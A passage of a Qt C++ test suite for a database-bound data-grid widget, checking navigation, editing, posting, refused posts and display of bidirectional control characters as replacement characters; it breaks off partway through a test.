// Data grids on the small company, driven by keys and clicks: the model under Qt's model tester,
// columns and blank columns, the empty table, the indicator, the scroll bar's three places, moving,
// appending, deleting, posting on a change of row, Esc, leaving the grid, direction controls shown
// visibly, and copying.

#include "datagridmodel.h"
#include "datasource.h"
#include "dbedit.h"
#include "dbgrid.h"
#include "testmain.h"
#include "widgettesting.h"

#include <QAbstractItemModelTester>
#include <QApplication>
#include <QClipboard>
#include <QHeaderView>
#include <QMimeData>
#include <QRegularExpression>
#include <QScreen>
#include <QScrollBar>
#include <QSignalSpy>
#include <QWheelEvent>

using namespace orvane;
using namespace orvane::testing;

namespace {

// Fecha, Folio, Importe as the window's grids have them; ReceiptNum without a title; Series, which
// these tables lack.
enum { kDate, kNumber, kTotal, kReceipt, kSeries };
const QList<GridColumn> kColumns = {{QStringLiteral("DocDate"), QStringLiteral("Fecha"), 78},
                                    {QStringLiteral("DocNum"), QStringLiteral("Folio"), 41},
                                    {QStringLiteral("DocTotal"), QStringLiteral("Importe"), 81},
                                    {QStringLiteral("ReceiptNum"), QString(), 50},
                                    {QStringLiteral("Series"), QString(), 43}};

// Keys go where the user's would: to the cell editor when one is open.
void key(Qt::Key k, Qt::KeyboardModifiers m = Qt::NoModifier) { QTest::keyClick(QApplication::focusWidget(), k, m); }
void type(const QString &text)
{
    for (const QChar c : text)
        QTest::keyClick(QApplication::focusWidget(), c.toLatin1());
}

// The cells of an HTML table, row by row, each row's cells joined by '|'; a right-aligned cell
// marked with '>'.
QStringList htmlRows(const QString &html)
{
    QStringList rows;
    static const QRegularExpression row(QStringLiteral("<tr>(.*?)</tr>"),
                                        QRegularExpression::DotMatchesEverythingOption);
    static const QRegularExpression cell(QStringLiteral("<t[hd]( align=\"right\")?>(.*?)</t[hd]>"),
                                         QRegularExpression::DotMatchesEverythingOption);
    for (const auto &r : row.globalMatch(html)) {
        QStringList cells;
        for (const auto &c : cell.globalMatch(r.captured(1)))
            cells << (c.captured(1).isEmpty() ? QString() : QStringLiteral(">")) + c.captured(2);
        rows << cells.join(u'|');
    }
    return rows;
}

} // namespace

class TestDBGrid : public QObject
{
    Q_OBJECT
    std::unique_ptr<SmallCompany> m_company;
    std::unique_ptr<TADOTable> m_table;
    std::unique_ptr<TDataSource> m_source;
    std::unique_ptr<QWidget> m_window;
    TDBGrid *m_grid = nullptr;
    QLineEdit *m_elsewhere = nullptr;
    ErrorRecorder m_errors;
    bool m_confirm = false;
    int m_asked = 0;

    void bind(const QString &table, bool readOnly = false)
    {
        m_table = m_company->open(table, readOnly);
        m_source->setDataSet(m_table.get());
    }

    QString cell(int row, int column) const { return m_grid->model()->index(row, column).data().toString(); }
    int indicator(int row) const
    {
        return m_grid->model()->headerData(row, Qt::Vertical, DataGridModel::IndicatorRole).toInt();
    }
    void clickCell(int row, int column)
    {
        const QRect r = m_grid->visualRect(m_grid->model()->index(row, column));
        QTest::mouseClick(m_grid->viewport(), Qt::LeftButton, {}, r.center());
    }
    // Presses on the current cell and moves onto another with the button held, as a drag does.
    void dragTo(int row, int column)
    {
        QTest::mousePress(m_grid->viewport(), Qt::LeftButton, {}, m_grid->visualRect(m_grid->currentIndex()).center());
        const QPoint to = m_grid->visualRect(m_grid->model()->index(row, column)).center();
        QMouseEvent move(QEvent::MouseMove, to, m_grid->viewport()->mapToGlobal(to), Qt::NoButton, Qt::LeftButton,
                         Qt::NoModifier);
        QApplication::sendEvent(m_grid->viewport(), &move);
    }
    void focusGrid()
    {
        QApplication::setActiveWindow(m_window.get()); // the offscreen platform does not give it back after a menu
        m_grid->setFocus(Qt::MouseFocusReason);
        QTRY_VERIFY(m_grid->hasFocus());
    }
    Value serverNumber(int docEntry) const
    {
        return m_company->serverValue(QStringLiteral("DOCS"), QStringLiteral("DocNum"), docEntry);
    }

    // Whether the screen (the window's backing store) shows the widget as a fresh paint of it does. A
    // change the grid repaints nothing for leaves the screen behind, showing a row or a mark that is
    // no longer so.
    bool shownAsPainted(QWidget *w) const
    {
        const QPoint at = w->mapTo(m_window.get(), QPoint(0, 0));
        const QImage shown =
            m_window->screen()->grabWindow(m_window->winId(), at.x(), at.y(), w->width(), w->height()).toImage();
        return shown.convertToFormat(QImage::Format_RGB32) == w->grab().toImage().convertToFormat(QImage::Format_RGB32);
    }

private slots:
    void init()
    {
        m_company = std::make_unique<SmallCompany>();
        m_source = std::make_unique<TDataSource>();
        m_window = std::make_unique<QWidget>();
        m_window->resize(420, 200);
        m_grid = new TDBGrid(m_window.get());
        m_grid->setGeometry(8, 8, 400, 120);
        m_grid->setErrorHandler(&m_errors);
        m_grid->setRegionalFormats(formatsWith(u'.'));
        m_grid->setColumns(kColumns);
        m_grid->setDataSource(m_source.get());
        m_confirm = false;
        m_asked = 0;
        m_grid->setDeleteConfirmation([this](QWidget *) {
            ++m_asked;
            return m_confirm;
        });
        m_elsewhere = new QLineEdit(m_window.get());
        m_elsewhere->setGeometry(8, 140, 200, 24);
        m_errors.messages.clear();
        bind(QStringLiteral("DOCS"));
        m_window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_window.get()));
        QApplication::setActiveWindow(m_window.get());
        focusGrid();
    }

    void cleanup()
    {
        m_window.reset();
        m_source.reset();
        m_table.reset();
        m_company.reset();
    }

    void modelKeepsQtsRules()
    {
        DataGridModel model;
        QAbstractItemModelTester tester(&model, QAbstractItemModelTester::FailureReportingMode::QtTest);
        model.setColumns(kColumns);
        model.setDataSource(m_source.get());
        QCOMPARE(model.rowCount(), 3);
        m_table->setFilter(QStringLiteral("DocEntry=2"));
        QCOMPARE(model.rowCount(), 1);
        m_table->insert();
        QCOMPARE(model.rowCount(), 2);
        m_table->setFieldValue(QStringLiteral("DocEntry"), Value(9));
        m_table->post();
        QCOMPARE(model.rowCount(), 2);
        m_table->insert();
        m_table->cancel();
        m_table->first();
        m_table->edit();
        m_table->setFieldValue(QStringLiteral("DocNum"), Value(77));
        QCOMPARE(model.index(0, kNumber).data().toString(), QStringLiteral("77"));
        m_table->cancel();
        m_table->deleteRecord();
        QSignalSpy changed(&model, &QAbstractItemModel::dataChanged);
        m_table->deleteRecord(); // the last row goes: the blank row stays, and says it is blank now
        QCOMPARE(model.rowCount(), 1);
        QCOMPARE(model.index(0, kNumber).data().toString(), QString());
        QCOMPARE(changed.count(), 1);
        QCOMPARE(changed[0][0].toModelIndex(), model.index(0, 0));
        m_table->insert(); // into the blank row
        QCOMPARE(model.rowCount(), 1);
        m_table->cancel();
        m_table->setFilter(QString());
        m_table->refresh();
        m_table->close();
        QCOMPARE(model.rowCount(), 1);
        m_table->open();
        m_source->setDataSet(nullptr);
        model.setColumns({});
        m_source->setDataSet(m_table.get());
        QCOMPARE(model.columnCount(), 7); // every field when there are no columns of its own
    }

    void columns()
    {
        const QHeaderView *titles = m_grid->horizontalHeader();
        const QStringList expected = {"Fecha", "Folio", "Importe", "ReceiptNum", "Series"};
        for (int c = 0; c < kColumns.size(); ++c) {
            QCOMPARE(m_grid->model()->headerData(c, Qt::Horizontal).toString(), expected[c]);
            QCOMPARE(titles->sectionSize(c), kColumns[c].width);
        }
        QCOMPARE(cell(1, kDate), QStringLiteral("16/03/2026 10:30:00"));
        QCOMPARE(cell(1, kTotal), QStringLiteral("185.6"));
        QCOMPARE(m_grid->model()->index(1, kTotal).data(Qt::TextAlignmentRole).toInt() & Qt::AlignHorizontal_Mask,
                 int(Qt::AlignRight));
        QCOMPARE(m_grid->model()->index(1, kDate).data(Qt::TextAlignmentRole).toInt() & Qt::AlignHorizontal_Mask,
                 int(Qt::AlignLeft));
        // The column the table lacks: its title, its width, nothing in it, and no editor.
        QCOMPARE(cell(0, kSeries), QString());
        QVERIFY(!(m_grid->model()->flags(m_grid->model()->index(0, kSeries)) & Qt::ItemIsEditable));
        QCOMPARE(m_grid->verticalHeader()->width(), 11);
        QVERIFY(!m_grid->horizontalScrollBar()->isVisible()); // until the columns are wider than the grid
        m_grid->resize(200, m_grid->height());
        QTRY_VERIFY(m_grid->horizontalScrollBar()->isVisible());
        QVERIFY(m_grid->showGrid());
        QVERIFY(titles->sectionsMovable());
        QCOMPARE(titles->sectionResizeMode(0), QHeaderView::Interactive);
        QCOMPARE(m_errors.messages, QStringList());
    }

    void clickOnATitleDoesNothing()
    {
        clickCell(1, kNumber);
        const QModelIndex before = m_grid->currentIndex();
        QHeaderView *titles = m_grid->horizontalHeader();
        QTest::mouseClick(titles->viewport(), Qt::LeftButton, {},
                          QPoint(titles->sectionViewportPosition(kTotal) + 10, titles->height() / 2));
        QCOMPARE(m_grid->currentIndex(), before);
        QCOMPARE(m_grid->selectionModel()->selectedIndexes(), QModelIndexList{before});
        QCOMPARE(m_table->recNo(), 1);
    }

    void titlesAreHotTracked()
    {
        QHeaderView *titles = m_grid->horizontalHeader();
        const QRect folio(titles->sectionViewportPosition(kNumber), 0, titles->sectionSize(kNumber), titles->height());
        const QImage before = titles->grab(folio).toImage();
        QTest::mouseMove(titles->viewport(), folio.center());
        QTRY_VERIFY(titles->grab(folio).toImage() != before);
        QTest::mouseMove(m_grid->viewport(), QPoint(5, 5));
        QTRY_COMPARE(titles->grab(folio).toImage(), before);
    }

    void emptyTableShowsOneBlankRow()
    {
        bind(QStringLiteral("NONE"));
        QCOMPARE(m_grid->model()->rowCount(), 1);
        QCOMPARE(cell(0, kNumber), QString());
        QCOMPARE(indicator(0), int(DataGridModel::NoIndicator));
        QVERIFY(m_grid->horizontalHeader()->isVisible());
        type(QStringLiteral("4")); // typing into it starts a new row there
        QCOMPARE(m_table->state(), DataSetState::Insert);
        QCOMPARE(m_grid->model()->rowCount(), 1);
        QCOMPARE(indicator(0), int(DataGridModel::InsertIndicator));
        key(Qt::Key_Escape);
        key(Qt::Key_Escape);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(m_grid->model()->rowCount(), 1);
        QCOMPARE(m_errors.messages, QStringList());
    }

    // The mark moves with the table and changes with its state, on the screen too.
    void indicatorMarksTheCurrentRow()
    {
        const QHeaderView *marks = m_grid->verticalHeader();
        QCOMPARE(indicator(0), int(DataGridModel::BrowseIndicator));
        QCOMPARE(indicator(1), int(DataGridModel::NoIndicator));
        QTRY_VERIFY(shownAsPainted(marks->viewport()));
        key(Qt::Key_Down);
        QCOMPARE(indicator(0), int(DataGridModel::NoIndicator));
        QCOMPARE(indicator(1), int(DataGridModel::BrowseIndicator));
        QTRY_VERIFY(shownAsPainted(marks->viewport()));
        m_table->edit();
        QCOMPARE(indicator(1), int(DataGridModel::EditIndicator));
        QTRY_VERIFY(shownAsPainted(marks->viewport()));
        m_table->cancel();
        QTRY_VERIFY(shownAsPainted(marks->viewport()));
        key(Qt::Key_Insert);
        QCOMPARE(indicator(3), int(DataGridModel::InsertIndicator));
        QCOMPARE(indicator(1), int(DataGridModel::NoIndicator));
        QTRY_VERIFY(shownAsPainted(marks->viewport()));
        m_table->cancel();
        m_table->last(); // a move of the table's own
        QCOMPARE(indicator(2), int(DataGridModel::BrowseIndicator));
        QTRY_VERIFY(shownAsPainted(marks->viewport()));
    }

    void thumbRestsInThreePlaces()
    {
        const QScrollBar *bar = m_grid->positionBar();
        QVERIFY(bar->isVisible());
        QCOMPARE(bar->minimum(), 0);
        QCOMPARE(bar->maximum(), 4);
        QCOMPARE(bar->value(), 0); // at the beginning
        key(Qt::Key_Down);
        QCOMPARE(bar->value(), 2);
        key(Qt::Key_Down);
        QCOMPARE(bar->value(), 2); // on the last row, but not yet at the end
        m_grid->positionBar()->triggerAction(QAbstractSlider::SliderSingleStepAdd);
        QCOMPARE(bar->value(), 4); // a move forwards that found no row
        QCOMPARE(m_table->recNo(), 2);
        m_grid->positionBar()->triggerAction(QAbstractSlider::SliderToMinimum);
        QCOMPARE(m_table->recNo(), 0);
        QCOMPARE(bar->value(), 0);
        m_grid->positionBar()->triggerAction(QAbstractSlider::SliderPageStepAdd);
        QCOMPARE(bar->value(), 4);
        QCOMPARE(m_table->recNo(), 2);
        bind(QStringLiteral("NONE"));
        QCOMPARE(bar->value(), 0);
        QVERIFY(!m_grid->verticalScrollBar()->isVisible());
    }

    void clicksAndKeysMoveTheTable()
    {
        clickCell(2, kTotal);
        QCOMPARE(m_table->recNo(), 2);
        QVERIFY(!m_table->eof());
        key(Qt::Key_Up);
        QCOMPARE(m_table->recNo(), 1);
        key(Qt::Key_PageDown);
        QCOMPARE(m_table->recNo(), 2);
        QVERIFY(m_table->eof());
        key(Qt::Key_Home, Qt::ControlModifier);
        QCOMPARE(m_table->recNo(), 0);
        QVERIFY(m_table->bof());
        key(Qt::Key_End, Qt::ControlModifier);
        QCOMPARE(m_table->recNo(), 2);
        QCOMPARE(m_grid->currentIndex(), m_grid->model()->index(2, kTotal));     // the column stays
        QTest::mouseClick(m_grid->viewport(), Qt::LeftButton, {}, QPoint(5, 5)); // row 0
        QCOMPARE(m_table->recNo(), 0);
        auto wheel = [this](int notches) { // a notch moves the table a row, like the arrows
            const QPointF at(20, 20);
            QWheelEvent e(at, m_grid->viewport()->mapToGlobal(at), QPoint(), QPoint(0, 120 * notches), Qt::NoButton,
                          Qt::NoModifier, Qt::NoScrollPhase, false);
            QApplication::sendEvent(m_grid->viewport(), &e);
        };
        wheel(-2);
        QCOMPARE(m_table->recNo(), 2);
        wheel(1);
        QCOMPARE(m_table->recNo(), 1);
        m_table->last(); // and the grid follows the table
        QCOMPARE(m_grid->currentIndex().row(), 2);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(m_errors.messages, QStringList());
    }

    void downOnTheLastRowAppends()
    {
        key(Qt::Key_End, Qt::ControlModifier);
        key(Qt::Key_Down);
        QCOMPARE(m_table->state(), DataSetState::Insert);
        QCOMPARE(m_grid->model()->rowCount(), 4);
        QCOMPARE(m_grid->currentIndex().row(), 3);
        key(Qt::Key_Down); // an untouched new row stays the only one
        QCOMPARE(m_grid->model()->rowCount(), 4);
        key(Qt::Key_Up); // and goes when left
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(m_grid->model()->rowCount(), 3);
        QCOMPARE(m_table->recNo(), 2);
    }

    void tabMovesBetweenCellsAndAppends()
    {
        m_grid->setCurrentIndex(m_grid->model()->index(0, kSeries));
        key(Qt::Key_Tab); // past the last cell: the next row's first
        QCOMPARE(m_table->recNo(), 1);
        QCOMPARE(m_grid->currentIndex().column(), kDate);
        QVERIFY(m_grid->hasFocus());
        key(Qt::Key_Backtab); // before the first: the previous row's last
        QCOMPARE(m_table->recNo(), 0);
        QCOMPARE(m_grid->currentIndex().column(), kSeries);
        key(Qt::Key_Backtab);
        QCOMPARE(m_grid->currentIndex().column(), kReceipt);
        m_table->last();
        m_grid->setCurrentIndex(m_grid->model()->index(2, kSeries));
        key(Qt::Key_Tab);
        QCOMPARE(m_table->state(), DataSetState::Insert);
        QCOMPARE(m_grid->currentIndex(), m_grid->model()->index(3, kDate));
        QVERIFY(m_grid->hasFocus());
    }

    void enterOpensAndClosesTheEditor()
    {
        m_grid->setCurrentIndex(m_grid->model()->index(0, kNumber));
        key(Qt::Key_Return);
        QVERIFY(m_grid->cellEditor());
        QCOMPARE(m_grid->cellEditor()->text(), QStringLiteral("101"));
        key(Qt::Key_End);
        type(QStringLiteral("9"));
        QCOMPARE(m_table->state(), DataSetState::Edit);
        key(Qt::Key_Enter);
        QVERIFY(!m_grid->cellEditor());
        QCOMPARE(m_table->FieldValues(QStringLiteral("DocNum")), Value(1019));
        QCOMPARE(m_table->state(), DataSetState::Edit); // written into the field, not yet posted
        QCOMPARE(serverNumber(1), Value(101));
        QVERIFY(m_grid->hasFocus());
    }

    // Characters that would show a text in another order than stored show as U+FFFD, in the cell and
    // in its editor; an editor left untyped writes nothing back, as the row it is open on posts for
    // another field's change and when it is left for another cell.
    void directionControlsShownNotWritten()
    {
        const QString stored = QString::fromUtf8("Beto \u202Eotla\u202C \u200F12\u200F-34");
        const QString shown = QString::fromUtf8("Beto \uFFFDotla\uFFFD \uFFFD12\uFFFD-34");
        m_company->setText(QStringLiteral("DOCS"), QStringLiteral("CardName"), 2, stored);
        m_grid->setColumns({kColumns[kNumber], {QStringLiteral("CardName"), QStringLiteral("Cliente"), 80}});
        bind(QStringLiteral("DOCS"));
        QCOMPARE(cell(1, 1), shown);
        clickCell(1, 1);
        key(Qt::Key_Return);
        QVERIFY(m_grid->cellEditor());
        QCOMPARE(m_grid->cellEditor()->text(), shown);
        m_table->edit();
        m_table->setFieldValue(QStringLiteral("DocNum"), Value(55));
        key(Qt::Key_Down);
        QCOMPARE(m_errors.messages, QStringList());
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(serverNumber(2), Value(55));
        QCOMPARE(m_company->serverValue(QStringLiteral("DOCS"), QStringLiteral("CardName"), 2), Value(stored));
        QCOMPARE(cell(1, 1), shown);
    }

    void changeOfRowPosts_data()
    {
        QTest::addColumn<QString>("how");
        QTest::newRow("Down") << "Down";
        QTest::newRow("click") << "click";
        QTest::newRow("Tab past the last cell") << "Tab";
    }
    void changeOfRowPosts()
    {
        QFETCH(QString, how);
        m_grid->setCurrentIndex(m_grid->model()->index(0, kNumber));
        type(QStringLiteral("55")); // replaces the cell's text
        QCOMPARE(m_table->state(), DataSetState::Edit);
        QCOMPARE(m_table->FieldValues(QStringLiteral("DocNum")), Value(101)); // still only in the editor
        if (how == QLatin1String("Down")) {
            key(Qt::Key_Down);
        } else if (how == QLatin1String("click")) {
            clickCell(2, kTotal);
        } else {
            for (int c = kNumber; c < kSeries; ++c)
                key(Qt::Key_Tab);
            QCOMPARE(m_table->recNo(), 0);
            key(Qt::Key_Tab);
        }
        QCOMPARE(m_errors.messages, QStringList());
        QCOMPARE(serverNumber(1), Value(55));
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QVERIFY(m_table->recNo() > 0);
        QCOMPARE(cell(0, kNumber), QStringLiteral("55"));
    }

    void refusedPostKeepsTheRow()
    {
        m_grid->setCurrentIndex(m_grid->model()->index(0, kReceipt));
        type(QStringLiteral("-1")); // the server refuses receipt numbers below zero
        key(Qt::Key_Down);
        QCOMPARE(m_errors.messages.size(), 1);
        QVERIFY2(m_errors.messages[0].contains(QLatin1String("CHECK constraint failed")),
                 qPrintable(m_errors.messages[0]));
        QCOMPARE(m_table->recNo(), 0);
        QCOMPARE(m_table->state(), DataSetState::Edit);
        clickCell(2, kReceipt); // nor does a click leave it
        QCOMPARE(m_errors.messages.size(), 2);
        QCOMPARE(m_table->recNo(), 0);
        QTRY_COMPARE(m_grid->currentIndex(), m_grid->model()->index(0, kReceipt));
    }

    // Whatever the view asks, it shows the table's row at once: a request the table refuses leaves it
    // there, with the one selected cell the current one.
    void refusedRequestLeavesTheViewOnTheTablesRow_data()
    {
        QTest::addColumn<QString>("how");
        for (const char *how : {"click", "drag", "setCurrentIndex", "wheel", "scroll bar", "Down"})
            QTest::newRow(how) << how;
    }
    void refusedRequestLeavesTheViewOnTheTablesRow()
    {
        QFETCH(QString, how);
        m_grid->setCurrentIndex(m_grid->model()->index(0, kNumber));
        m_table->edit();
        m_table->setFieldValue(QStringLiteral("ReceiptNum"), Value(-1)); // every move fails to post it
        const QRect target = m_grid->visualRect(m_grid->model()->index(2, kTotal));
        if (how == QLatin1String("click")) {
            clickCell(2, kTotal);
        } else if (how == QLatin1String("drag")) {
            dragTo(2, kTotal);
        } else if (how == QLatin1String("setCurrentIndex")) {
            m_grid->setCurrentIndex(m_grid->model()->index(2, kTotal));
        } else if (how == QLatin1String("wheel")) {
            const QPointF at = target.center();
            QWheelEvent e(at, m_grid->viewport()->mapToGlobal(at), QPoint(), QPoint(0, -120), Qt::NoButton,
                          Qt::NoModifier, Qt::NoScrollPhase, false);
            QApplication::sendEvent(m_grid->viewport(), &e);
        } else if (how == QLatin1String("scroll bar")) {
            m_grid->positionBar()->triggerAction(QAbstractSlider::SliderSingleStepAdd);
        } else {
            key(Qt::Key_Down);
        }
        // Before any queued event can run.
        QCOMPARE(m_errors.messages.size(), 1);
        QVERIFY2(m_errors.messages[0].contains(QLatin1String("CHECK constraint failed")),
                 qPrintable(m_errors.messages[0]));
        QCOMPARE(m_table->recNo(), 0);
        QCOMPARE(m_grid->currentIndex(), m_grid->model()->index(0, kNumber));
        QCOMPARE(m_grid->selectionModel()->selectedIndexes(), QModelIndexList{m_grid->currentIndex()});
        QCOMPARE(indicator(0), int(DataGridModel::EditIndicator));
        QCOMPARE(m_grid->positionBar()->value(), 0);
        QTest::mouseRelease(m_grid->viewport(), Qt::LeftButton, {}, target.center());
        QCOMPARE(m_grid->currentIndex(), m_grid->model()->index(0, kNumber));
        QCOMPARE(m_table->state(), DataSetState::Edit);
    }

    // A table that does not stand where it was asked to (here it passes over the second row): the view
    // ends on the row the table went to, not on the one clicked.
    void grantedRequestEndsWhereTheTableWent_data()
    {
        QTest::addColumn<QString>("how");
        for (const char *how : {"click", "drag", "setCurrentIndex"})
            QTest::newRow(how) << how;
    }
    void grantedRequestEndsWhereTheTableWent()
    {
        QFETCH(QString, how);
        TADOTable *t = m_table.get();
        connect(t, &TADOTable::currentChanged, this, [t] {
            if (t->recNo() == 1)
                t->next();
        });
        if (how == QLatin1String("click")) {
            clickCell(1, kTotal);
        } else if (how == QLatin1String("drag")) {
            dragTo(1, kTotal);
            QTest::mouseRelease(m_grid->viewport(), Qt::LeftButton, {},
                                m_grid->visualRect(m_grid->currentIndex()).center());
        } else {
            m_grid->setCurrentIndex(m_grid->model()->index(1, kTotal));
        }
        QCOMPARE(m_table->recNo(), 2);
        QCOMPARE(m_grid->currentIndex().row(), 2);
        QCOMPARE(m_grid->selectionModel()->selectedIndexes(), QModelIndexList{m_grid->currentIndex()});
        QCOMPARE(indicator(2), int(DataGridModel::BrowseIndicator));
        QCOMPARE(m_errors.messages, QStringList());
    }

    // Someone connected to the table, before the data source named it, before the controls were bound
    // or after, finds every control already on the table's row at each notification: two grids and an
    // edit box on one table.
    void bindingOrderDoesNotMatter_data()
    {
        // o: the observer, s: the data source names the table, g: this grid, h: another grid, e: an edit box
        QTest::addColumn<QString>("order");
        QTest::newRow("observer first") << "soghe";
        QTest::newRow("observer last") << "sgheo";
        QTest::newRow("observer between the grids") << "sgoeh";
        QTest::newRow("observer before the data source names the table") << "osghe";
        QTest::newRow("controls bound before the data source names the table") << "ghoes";
    }
    void bindingOrderDoesNotMatter()
    {
        QFETCH(QString, order);
        TDataSource source;
        auto *other = new TDBGrid(m_window.get());
        other->setGeometry(8, 140, 400, 50);
        other->setColumns(kColumns);
        other->setErrorHandler(&m_errors);
        other->setRegionalFormats(formatsWith(u'.'));
        auto *box = new TDBEdit(m_window.get());
        box->setDataField(QStringLiteral("DocNum"));
        other->show();
        box->show();

        QStringList wrong;
        int seen = 0;
        auto observe = [&] {
            ++seen;
            const int row = std::max(0, m_table->recNo());
            const Value number =
                m_table->recNo() >= 0 && m_table->active() ? m_table->FieldValues(QStringLiteral("DocNum")) : Value();
            const QString shown = number.isNull() ? QString() : QString::number(number.toInt64());
            const QString seenNow = QStringLiteral("grid %1, other grid %2, box '%3', indicator at %4")
                                        .arg(m_grid->currentIndex().row())
                                        .arg(other->currentIndex().row())
                                        .arg(box->text())
                                        .arg(indicator(row) != DataGridModel::NoIndicator ? row : -1);
            const QString expected =
                QStringLiteral("grid %1, other grid %1, box '%2', indicator at %1").arg(row).arg(shown);
            if (seenNow != expected)
                wrong << seenNow + QStringLiteral(" where the table is on row %1").arg(row);
        };
        for (const QChar c : order) {
            if (c == u'o') {
                connect(m_table.get(), &TADOTable::currentChanged, this, observe);
                connect(m_table.get(), &TADOTable::rowsReplaced, this, observe);
            } else if (c == u's') {
                source.setDataSet(m_table.get());
            } else if (c == u'g') {
                m_grid->setDataSource(&source);
            } else if (c == u'h') {
                other->setDataSource(&source);
            } else {
                box->setDataSource(&source);
            }
        }

        key(Qt::Key_Down); // this grid asks
        QTest::mouseClick(other->viewport(), Qt::LeftButton, {},
                          other->visualRect(other->model()->index(2, kTotal)).center()); // the other grid asks
        m_table->first();                                                                // the program moves the table
        key(Qt::Key_Insert);                                                             // a new row
        key(Qt::Key_Escape);                                                             // and gone again
        m_table->setFilter(QStringLiteral("DocEntry>1"));                                // other rows
        key(Qt::Key_Down);
        QCOMPARE(m_errors.messages, QStringList());
        QVERIFY(seen >= 7);
        QCOMPARE(wrong, QStringList());
        QCOMPARE(m_table->recNo(), 1);
        QCOMPARE(other->currentIndex().row(), 1);
        QCOMPARE(box->text(), QStringLiteral("103"));
    }

    // The data source's table swapped under a grid and an edit box, then destroyed: they show the new
    // table, which alone takes what is typed into them, and then nothing. Whoever hears of the change
    // (here connected before the controls were bound) finds them already so.
    void tableSwappedUnderTheControls()
    {
        auto *box = new TDBEdit(m_window.get());
        box->setGeometry(220, 140, 100, 24);
        box->setDataField(QStringLiteral("ReceiptNum"));
        box->setErrorHandler(&m_errors);
        box->show();
        QStringList seen;
        auto shown = [&] {
            return QStringLiteral("%1 rows, on row %2 '%3', box '%4'")
                .arg(m_grid->model()->rowCount())
                .arg(m_grid->currentIndex().row())
                .arg(cell(m_grid->currentIndex().row(), kNumber), box->text());
        };
        auto *source = new TDataSource(m_window.get());
        connect(source, &TDataSource::dataSetChanged, this, [&] { seen << shown(); });
        source->setDataSet(m_table.get());
        m_grid->setDataSource(source);
        box->setDataSource(source);
        m_table->last();
        QCOMPARE(shown(), QStringLiteral("3 rows, on row 2 '103', box '7'"));
        seen.clear();

        auto one = m_company->open(QStringLiteral("ONE"));
        source->setDataSet(one.get());
        QCOMPARE(seen, QStringList{QStringLiteral("1 rows, on row 0 '101', box '5'")});
        QApplication::setActiveWindow(m_window.get());
        box->setFocus(Qt::MouseFocusReason);
        QTRY_VERIFY(box->hasFocus());
        box->end(false);
        QTest::keyClicks(box, QStringLiteral("9"));
        QCOMPARE(one->state(), DataSetState::Edit);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        m_table->first(); // no longer theirs
        QCOMPARE(shown(), QStringLiteral("1 rows, on row 0 '101', box '59'"));
        one->post();
        QCOMPARE(cell(0, kReceipt), QStringLiteral("59"));

        one.reset();
        QCOMPARE(seen.size(), 2);
        QCOMPARE(seen.last(), QStringLiteral("1 rows, on row 0 '', box ''"));
        QCOMPARE(shown(), seen.last());
        QCOMPARE(m_errors.messages, QStringList());
    }

    // Text that is no value of the field, or a number its column's type cannot hold.
    void invalidCellTextKeepsTheEditor_data()
    {
        QTest::addColumn<int>("column");
        QTest::addColumn<QString>("keys");
        QTest::addColumn<QString>("text"); // what the editor takes of them
        QTest::addColumn<QString>("error");
        QTest::newRow("two signs") << int(kNumber) << "+x-"
                                   << "+-"
                                   << "'+-' is not a valid integer value for field 'DocNum'";
        QTest::newRow("int, beyond 32 bits") << int(kReceipt) << "3000000000"
                                             << "3000000000"
                                             << "'3000000000' is not a valid integer value for field 'ReceiptNum'";
        QTest::newRow("numeric(19,6), fourteen whole digits")
            << int(kTotal) << "10000000000000.5"
            << "10000000000000.5"
            << "'10000000000000.5' is not a valid decimal value for field 'DocTotal'";
    }
    void invalidCellTextKeepsTheEditor()
    {
        QFETCH(int, column);
        QFETCH(QString, keys);
        QFETCH(QString, text);
        QFETCH(QString, error);
        const QString before = cell(0, column);
        m_grid->setCurrentIndex(m_grid->model()->index(0, column));
        type(keys.left(1));
        QVERIFY(m_grid->cellEditor());
        QSignalSpy refused(m_grid->cellEditor(), &QLineEdit::inputRejected);
        type(keys.mid(1));
        QCOMPARE(refused.count(), keys.size() - text.size());
        QCOMPARE(m_grid->cellEditor()->text(), text);
        key(Qt::Key_Return);
        QCOMPARE(m_errors.messages, QStringList{error});
        QVERIFY(m_grid->cellEditor());
        QCOMPARE(m_grid->cellEditor()->selectedText(), text);
        key(Qt::Key_Down); // nor does the row change
        QCOMPARE(m_errors.messages.size(), 2);
        QCOMPARE(m_table->recNo(), 0);
        key(Qt::Key_Escape); // drops the text
        QVERIFY(!m_grid->cellEditor());
        QCOMPARE(cell(0, column), before);
        key(Qt::Key_Escape);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(m_company->serverValue(QStringLiteral("DOCS"), m_grid->dataModel()->columns()[column].fieldName, 1),
                 m_table->fieldValue(m_grid->dataModel()->fieldIndex(column))); // nothing was written
    }

    void escapeDropsTheTextThenTheEdit()
    {
        m_grid->setCurrentIndex(m_grid->model()->index(1, kNumber));
        QCOMPARE(m_table->recNo(), 1);
        type(QStringLiteral("7"));
        key(Qt::Key_Escape);
        QVERIFY(!m_grid->cellEditor());
        QCOMPARE(cell(1, kNumber), QStringLiteral("102"));
        QCOMPARE(m_table->state(), DataSetState::Edit); // the row's edit is still pending
        key(Qt::Key_Escape);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        key(Qt::Key_Insert);
        QCOMPARE(m_grid->model()->rowCount(), 4);
        key(Qt::Key_Escape);
        QCOMPARE(m_grid->model()->rowCount(), 3);
        QCOMPARE(m_table->recNo(), 1);
    }

    void leavingTheGridDropsAnUntouchedNewRow()
    {
        key(Qt::Key_Insert);
        QCOMPARE(m_table->state(), DataSetState::Insert);
        m_elsewhere->setFocus(Qt::TabFocusReason);
        QTRY_VERIFY(m_elsewhere->hasFocus());
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(m_grid->model()->rowCount(), 3);

        // A new row with something typed into it stays, with what was typed.
        focusGrid();
        key(Qt::Key_Insert);
        m_grid->setCurrentIndex(m_grid->model()->index(3, kNumber));
        type(QStringLiteral("104"));
        m_elsewhere->setFocus(Qt::TabFocusReason);
        QTRY_VERIFY(m_elsewhere->hasFocus());
        QCOMPARE(m_table->state(), DataSetState::Insert);
        QCOMPARE(m_table->FieldValues(QStringLiteral("DocNum")), Value(104));
